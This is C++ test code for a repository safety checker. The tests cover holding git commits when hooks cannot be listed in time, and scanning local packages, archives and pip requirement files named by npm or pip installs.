TEST_F(GitFastPath, HooksThatCannotBeListedInTimeHold) {
    addHook("pre-commit");
    project->gitConfig = RepoGitConfigRead::clear;
    // A clock far behind the continuous clock: the listing's deadline has
    // passed before it starts.
    ManualClock early;
    auto scanning = fakeScanning(project, projectPath);
    std::vector<std::pair<std::vector<FileURL>, bool>> scored;
    scanning.scoreTerminalHookPrefix = [&](const FileURL&, const std::vector<FileURL>& files, bool configured,
                                           Instant) -> std::optional<RepoVerdict> {
        scored.emplace_back(files, configured);
        return std::nullopt;
    };
    const RepoCheck check(makeCache(), scanning, folderURL(homePath), standardMatch(), early);
    const auto out = run(check, "git commit");
    EXPECT_EQ(out.level, Level::hold);
    EXPECT_TRUE(out.terminalOnly);
    EXPECT_EQ(out.sourceTag(), "run-once");
    EXPECT_EQ(project->scans, 0);
    ASSERT_TRUE(out.verdict);
    ASSERT_GE(out.verdict->findings.size(), 1u);
    const Finding& cut = out.verdict->findings[0];
    EXPECT_EQ(cut.kind, FindingKind::repoUncheckedRunPath);
    EXPECT_EQ(cut.risk, RiskLevel::medium);
    EXPECT_EQ(cut.title, "Git hooks could not be fully listed");
    EXPECT_EQ(cut.facts, reasonOnly("budget"));
    ASSERT_FALSE(out.verdict->skipped.empty());
    EXPECT_TRUE(out.verdict->skipped[0].starts_with("run-input:"));
    EXPECT_FALSE(out.verdict->stable);
    EXPECT_EQ(out.verdict->fingerprint, "");
    EXPECT_FALSE(check.allow(root(), "git commit", out.verdict->gitApprovalID()));
}

TEST_F(GitFastPath, EarlierHighFindingsBesideAnIncompleteListing) {
    addHook("pre-commit");
    project->findings = {makeFinding(FindingKind::repoInstallScript, RiskLevel::high)};
    const auto cacheCheck = makeCheck();
    cacheVerdict(cacheCheck);
    // The listing is cut at once; the check's own clock still has time, so
    // the current cached findings are carried into the verdict.
    ManualClock early;
    const RepoCheck check(makeCache(), fakeScanning(project, projectPath), folderURL(homePath), standardMatch(), early);
    const auto carried = run(check, "git commit");
    EXPECT_EQ(carried.level, Level::hold);
    EXPECT_TRUE(carried.earlierFindings.empty());
    ASSERT_EQ(carried.verdict->findings.size(), 2u);
    EXPECT_EQ(carried.verdict->findings[1], project->findings[0]);
    EXPECT_EQ(carried.verdict->risk, RiskLevel::high);

    // Once the entry is stale they are shown beside the verdict instead
    // (the git settings, read again first, run nothing).
    project->fingerprint = "fp2";
    project->gitConfig = RepoGitConfigRead::clear;
    const auto shown = run(check, "git commit");
    EXPECT_EQ(shown.level, Level::hold);
    EXPECT_EQ(shown.earlierFindings, project->findings);
    ASSERT_EQ(shown.verdict->findings.size(), 1u);
    EXPECT_EQ(shown.verdict->risk, RiskLevel::medium);
    EXPECT_EQ(project->scans, 1);
}

}  // namespace
}  // namespace tarnu

namespace tarnu {
namespace {

namespace fs = std::filesystem;
using namespace tarnu::testing;
using Level = PasteVerdict::Level;

class LocalInstall : public RepoCheckTest {
public:
    RepoCheck::Outcome run(const std::vector<std::string>& local, bool vendorBad, bool noProjectHere = false) {
        RepoTrigger install{RepoTrigger::Kind::install, "npm", std::nullopt};
        install.localPackages = local;
        return run(install, vendorBad, noProjectHere);
    }
    RepoCheck::Outcome run(const RepoTrigger& install, bool vendorBad, bool noProjectHere = false) {
        const std::string vendor = folderURL(projectPath / "vendor" / "x").standardized().path();
        project->answer = [this, vendor, vendorBad](const FileURL& url, Duration, RepoScanner::Budget) {
            if (url.standardized().path() != vendor || !vendorBad) return project->verdictFor(url);
            RepoVerdict::Parts parts{.root = url};
            parts.rulesVersion = RepoScanning::currentRulesVersion;
            parts.fingerprint = "fpv";
            parts.watched = {"package.json"};
            parts.findings = {makeFinding(FindingKind::repoInstallScript, RiskLevel::high)};
            parts.risk = RiskLevel::high;
            parts.stable = true;
            parts.knowledgeEpoch = project->epoch;
            parts.scannedAt = 1000;
            RepoVerdict v = RepoVerdict::make(std::move(parts));
            return v;
        };
        auto scanning = fakeScanning(project, projectPath);
        if (noProjectHere) scanning.root = [](const FileURL&) -> std::optional<FileURL> { return std::nullopt; };
        const RepoCheck check(makeCache(), scanning, folderURL(homePath), tableMatch({{"line", install}}));
        scannedRoots.clear();
        return check.check(root(), "line", false,
                           [&](const FileURL& at, const std::optional<RepoTrigger>&) {
                               scannedRoots.push_back(at.standardized().path());
                           },
                           [] {});
    }
    std::vector<std::string> scannedRoots;
};

TEST_F(LocalInstall, ALocalPackageOfATypedInstallIsCheckedAsAProject) {
    fs::create_directories(projectPath / "vendor" / "x");
    std::ofstream(projectPath / "x.tgz") << "\x1f\x8b";
    const std::string vendor = folderURL(projectPath / "vendor" / "x").standardized().path();
    struct Row {
        std::string name;
        std::vector<std::string> local;
        bool vendorBad;
        Level level;
        std::vector<std::string> roots;
    };
    const std::string own = root().standardized().path();
    const std::vector<Row> rows{
        {"a bad folder", {"./vendor/x"}, true, Level::hold, {own, vendor}},
        {"its benign twin", {"./vendor/x"}, false, Level::ok, {own, vendor}},
        {"the project itself", {"."}, true, Level::ok, {own}},
        {"nothing there", {"./missing"}, true, Level::ok, {own}},
        {"an archive", {"./x.tgz"}, false, Level::hold, {own}},
    };
    for (const Row& r : rows) {
        SCOPED_TRACE(r.name);
        const auto out = run(r.local, r.vendorBad);
        EXPECT_EQ(out.level, r.level);
        EXPECT_EQ(scannedRoots, r.roots);
        if (r.name == "an archive") {
            ASSERT_TRUE(out.verdict);
            EXPECT_EQ(out.verdict->skipped, std::vector<std::string>{"run-input:./x.tgz"});
            ASSERT_EQ(out.verdict->findings.size(), 1u);
            EXPECT_EQ(out.verdict->findings[0].facts.reason, "installs a local package it could not read: ./x.tgz");
        }
    }
}

// pip reads the requirement files an install names, and those they name,
// and takes packages from the folders "-f" names: the local packages there
// are checked too; a file it cannot read or outside the project is held.
TEST_F(LocalInstall, ThePackagesOfRequirementFilesAndPackageFoldersAreChecked) {
    fs::create_directories(projectPath / "vendor" / "x");
    fs::create_directories(projectPath / "wheels");
    fs::create_directories(projectPath / "empty");
    fs::create_directories(projectPath / "sub");
    std::ofstream(projectPath / "wheels" / "x-1.0.tar.gz") << "\x1f\x8b";
    std::ofstream(projectPath / "empty" / "README") << "x\n";
    std::ofstream(projectPath / "requirements.txt") << "requests==2.0\n-r sub/more.txt  # more\n";
    std::ofstream(projectPath / "sub" / "more.txt") << "# local\n-e \\\n  ./vendor/x\n";
    std::ofstream(projectPath / "other.txt") << "./vendor/x[dev] ; python_version > '3'\n";
    std::ofstream(projectPath / "clean.txt") << "requests\n-c constraints.txt\n";
    std::ofstream(projectPath / "constraints.txt") << "requests<3\n";
    std::ofstream(projectPath / "links.txt") << "--find-links wheels\nx\n";
    std::ofstream(projectPath / "env.txt") << "-e ${PKG}\n";
    std::ofstream(projectPath / "quote.txt") << "x --hash 'sha\n";
    std::ofstream(projectPath.parent_path() / "outside.txt") << "requests\n";
    struct Row {
        std::string name;
        std::vector<std::string> files;
        std::vector<std::string> links;
        Level level;
    };
    const std::vector<Row> rows{
        {"a nested list's continued editable", {"requirements.txt"}, {}, Level::hold},
        {"a list of another name", {"other.txt"}, {}, Level::hold},
        {"a constraints file", {"constraints.txt"}, {}, Level::ok},
        {"remote packages only", {"clean.txt"}, {}, Level::ok},
        {"a list not there", {"missing.txt"}, {}, Level::ok},
        {"a list outside the project", {"../outside.txt"}, {}, Level::hold},
        {"a list from an address", {"https://x.example/r.txt"}, {}, Level::hold},
        {"a variable pip fills in", {"env.txt"}, {}, Level::hold},
        {"an unclosed quote", {"quote.txt"}, {}, Level::hold},
        {"a folder of archives", {}, {"./wheels"}, Level::hold},
        {"a folder of archives a list names", {"links.txt"}, {}, Level::hold},
        {"a folder without archives", {}, {"./empty"}, Level::ok},
        {"an archive", {}, {"./wheels/x-1.0.tar.gz"}, Level::hold},
    };
    for (const Row& r : rows) {
        SCOPED_TRACE(r.name);
        RepoTrigger install{RepoTrigger::Kind::install, "pip", std::nullopt};
        install.requirementFiles = r.files;
        install.findLinks = r.links;
        EXPECT_EQ(run(install, true).level, r.level);
    }
}

// A typed install of a local folder where no project marker is yet still
// checks the folder it names.
TEST_F(LocalInstall, ALocalPackageIsCheckedWhereNoProjectIsYet) {
    fs::create_directories(projectPath / "vendor" / "x");
    const std::string vendor = folderURL(projectPath / "vendor" / "x").standardized().path();
    const auto bad = run({"./vendor/x"}, true, true);
    EXPECT_EQ(bad.level, Level::hold);
    EXPECT_EQ(scannedRoots, std::vector<std::string>{vendor});
    EXPECT_EQ(run({"./vendor/x"}, false, true).level, Level::ok);
    EXPECT_EQ(run({"./missing"}, true, true).level, Level::ok);
}

TEST_F(LocalInstall, AnEditorOpenedOnAWorkspaceFileChecksItsFolder) {
    std::ofstream(projectPath / "proj.code-workspace") << "{}";
    std::vector<FileURL> asked;
    auto scanning = fakeScanning(project, projectPath);
    scanning.root = [&](const FileURL& url) -> std::optional<FileURL> {
        asked.push_back(url);
        return std::nullopt;
    };
    const RepoCheck check(makeCache(), scanning, folderURL(homePath),
                          tableMatch({{"code proj.code-workspace",
                                       {RepoTrigger::Kind::editor, "code", std::string("proj.code-workspace")}}}));
    check.check(root(), "code proj.code-workspace", false, {}, {});
    ASSERT_EQ(asked.size(), 1u);
    EXPECT_EQ(asked[0].standardized(), root().standardized());
}

}  // namespace
}  // namespace tarnu
